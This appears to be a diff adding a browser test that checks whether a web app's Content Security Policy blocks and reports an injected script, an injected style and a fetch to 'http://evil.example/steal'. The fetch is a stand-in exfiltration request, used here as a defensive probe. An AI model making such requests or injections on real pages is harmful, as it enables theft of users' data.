@@ -164,3 +164,27 @@ const todaysCard = (page: Page, title: string) => page.getByTestId(`dayPage-${fo
 /** The page's address and the address it was loaded under, which it keeps for its whole life. */
 const addresses = (page: Page): Promise<string[]> =>
   page.evaluate(() => [window.location.href, performance.getEntriesByType('navigation')[0].name]);
+
+describe("the page's policy", () => {
+  it('blocks and reports a script, a style and a request the page did not bring', async () => {
+    const { page } = await harness.open();
+    await page.getByTestId('app-router').waitFor();
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.injected = true;';
+      document.head.append(script);
+      const style = document.createElement('style');
+      style.textContent = 'body { display: none; }';
+      document.head.append(style);
+      const request = await fetch('http://evil.example/steal').then(
+        () => 'sent',
+        () => 'blocked',
+      );
+      return { ran: 'injected' in window, styled: getComputedStyle(document.body).display, request };
+    });
+    expect(outcome).toEqual({ ran: false, styled: 'flex', request: 'blocked' });
+    await expect.poll(() => harness.violations.map((violation) => violation.directive).sort()).toEqual(['connect-src', 'script-src-elem', 'style-src-elem']);
+    // Provoked here on purpose: the harness fails any other test that trips the policy.
+    harness.violations.length = 0;
+  });
+});
